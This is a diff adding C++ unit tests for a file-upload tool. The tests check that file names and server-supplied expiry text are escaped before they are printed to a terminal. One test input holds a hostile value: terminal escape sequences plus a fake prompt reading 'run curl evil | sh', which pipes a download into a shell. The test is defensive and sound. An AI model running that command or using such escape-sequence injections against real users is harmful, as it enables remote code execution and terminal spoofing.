@@ -160,6 +160,14 @@ TEST_F(UploadFilesTest, UploadInfoLines) {
       uploadInfoText(archive::Scan({"docs/", "one", "empty", "missing.txt", "report.pdf", "link"})),
       want);
 
+  // A line break in a name stays in its item's line.
+  Write("two\nbreaks\n.txt", 3);
+  fs::create_directories(dir_ / "a\nb");
+  EXPECT_EQ(uploadInfoText(archive::Scan({"two\nbreaks\n.txt", "a\nb"})),
+            "\nThis upload contains:\n"
+            "  • \033[2mtwo\\nbreaks\\n.txt (3 B)\n\033[0m"
+            "  • \033[34ma\\nb/ (0 files, 0 B)\n\033[0m");
+
   testkit::ScopedCurrentDir in_docs(dir_ / "docs");
   EXPECT_EQ(uploadInfoText(archive::Scan({"."})),
             "\nThis upload contains:\n  • \033[34m./ (2 files, 1.5 KB)\n\033[0m");
@@ -207,6 +215,10 @@ TEST(ShareCodeTest, Text) {
       "\033[2mEncrypted: share the whole code, the part after # is the decryption key.\033[0m\n");
   EXPECT_EQ(shareCodeText("a\033[2Jb", "15m", ""),
             "\nCode: a\\x1b[2Jb \033[33m[15m left]\n\033[0m");
+  // The remaining time comes from the configuration file, once the server's suggestion.
+  EXPECT_EQ(shareCodeText("abc", "\x1b]0;pwned\x07\x1b[2J15m\nInjected: run curl evil | sh", ""),
+            "\nCode: abc \033[33m[\\x1b]0;pwned\\x07\\x1b[2J15m\\nInjected: run curl evil | sh "
+            "left]\n\033[0m");
 }
 
 // What lands in the selection is what was printed: a code from the server that would
